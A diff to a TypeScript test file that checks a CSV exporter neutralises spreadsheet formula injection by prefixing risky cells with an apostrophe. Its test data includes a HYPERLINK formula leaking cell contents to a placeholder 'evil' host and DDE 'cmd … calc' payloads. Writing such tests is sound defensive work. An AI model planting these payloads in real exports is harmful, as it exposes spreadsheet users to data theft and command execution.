@@ -1,5 +1,12 @@
 import { describe, expect, it } from 'vitest';
-import { addressCsvHeader, addressCsvLine, addressRows, csvRows } from './csv.js';
+import {
+  addressCsvHeader,
+  addressCsvLine,
+  addressRows,
+  csvField,
+  csvRows,
+  neutraliseFormula,
+} from './csv.js';
 import { generateGazetteer } from './sample/gazetteer.js';
 
 async function* chunks(...parts: string[]): AsyncGenerator<string> {
@@ -70,5 +77,37 @@ describe('addressRows', () => {
         lon: -100.1,
       },
     ]);
+  });
+});
+
+describe('spreadsheet formulas in exports', () => {
+  it.each([
+    ['=HYPERLINK("http://evil/?"&A1,"x")', `'=HYPERLINK("http://evil/?"&A1,"x")`],
+    ['+1+cmd|" /C calc"!A0', `'+1+cmd|" /C calc"!A0`],
+    ['-2+3', `'-2+3`],
+    ['@SUM(A1)', `'@SUM(A1)`],
+    ['\t=1', `'\t=1`],
+    ['\r=1', `'\r=1`],
+    ['-100.25', '-100.25'],
+    ['+3', '+3'],
+    ['Oak = Elm', 'Oak = Elm'],
+    ['', ''],
+  ])('%j is written %j', (text, safe) => {
+    expect(neutraliseFormula(text)).toBe(safe);
+  });
+
+  it('quotes what needs quoting after the apostrophe, and leaves coordinates numbers', () => {
+    expect(csvField('=1,2')).toBe(`"'=1,2"`);
+    expect(
+      addressCsvLine({
+        number: '1',
+        street: '@SUM(A1:A9)',
+        city: '=cmd|"/c calc"!A1',
+        region: '',
+        postcode: '',
+        lat: 40.5,
+        lon: -100.25,
+      }),
+    ).toBe(`1,'@SUM(A1:A9),,"'=cmd|""/c calc""!A1",,,-100.25,40.5\n`);
   });
 });
